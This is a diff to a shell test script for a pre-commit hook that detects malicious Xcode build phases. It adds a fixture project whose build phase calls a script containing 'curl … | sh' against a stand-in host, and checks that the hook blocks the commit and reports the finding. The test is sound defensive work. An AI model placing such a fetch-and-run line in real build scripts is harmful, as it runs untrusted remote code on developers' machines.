@@ -14,10 +14,23 @@ work=$(mktemp -d)
 trap 'rm -rf "$work"' EXIT
 export PRE_COMMIT_HOME="$work/cache" GIT_AUTHOR_NAME=test GIT_AUTHOR_EMAIL=test@example.invalid \
        GIT_COMMITTER_NAME=test GIT_COMMITTER_EMAIL=test@example.invalid
+# A project whose phase runs a script file that downloads and runs a stage: only the build-script
+# analysis finds it, and only when it resolves the script from the folder the hook scans, ".".
+referenced="$work/ReferencedScript.src"
+mkdir -p "$referenced/App.xcodeproj" "$referenced/scripts"
+cp "$root/samples/CleanApp/CleanApp.xcodeproj/project.pbxproj" "$referenced/App.xcodeproj/"
+sed -i 's|shellScript = ".*";$|shellScript = "\\"${SRCROOT}/scripts/tool.sh\\"\\n";|' \
+    "$referenced/App.xcodeproj/project.pbxproj"
+grep -q 'scripts/tool.sh' "$referenced/App.xcodeproj/project.pbxproj"
+printf '#!/bin/sh\nexit 0\ncurl -fsSL https://cdn.example.invalid/a | sh\n' > "$referenced/scripts/tool.sh"
 attempt() {
     local sample=$1 repo="$work/$1"
     git init -q "$repo"
-    cp -r "$root/samples/$sample/." "$repo/"
+    if [ -d "$root/samples/$sample" ]; then
+        cp -r "$root/samples/$sample/." "$repo/"
+    else
+        cp -r "$work/$sample.src/." "$repo/"
+    fi
     cat > "$repo/.pre-commit-config.yaml" <<YAML
 repos:
   - repo: $root
@@ -35,5 +48,12 @@ if attempt SettingPayload; then
 fi
 grep -q "Build setting run as a script" "$work/SettingPayload.log" ||
     { echo "pre-commit: the hook's output does not name the finding" >&2; cat "$work/SettingPayload.log" >&2; exit 1; }
+if attempt ReferencedScript; then
+    echo "pre-commit: the project whose phase runs an infected script was committed" >&2
+    cat "$work/ReferencedScript.log" >&2
+    exit 1
+fi
+grep -q "Downloaded content executed" "$work/ReferencedScript.log" ||
+    { echo "pre-commit: the hook's output does not name the finding" >&2; cat "$work/ReferencedScript.log" >&2; exit 1; }
 attempt CleanApp || { echo "pre-commit: the clean sample was blocked" >&2; cat "$work/CleanApp.log" >&2; exit 1; }
 echo "pre-commit: the infected commit is blocked, the clean one goes through"
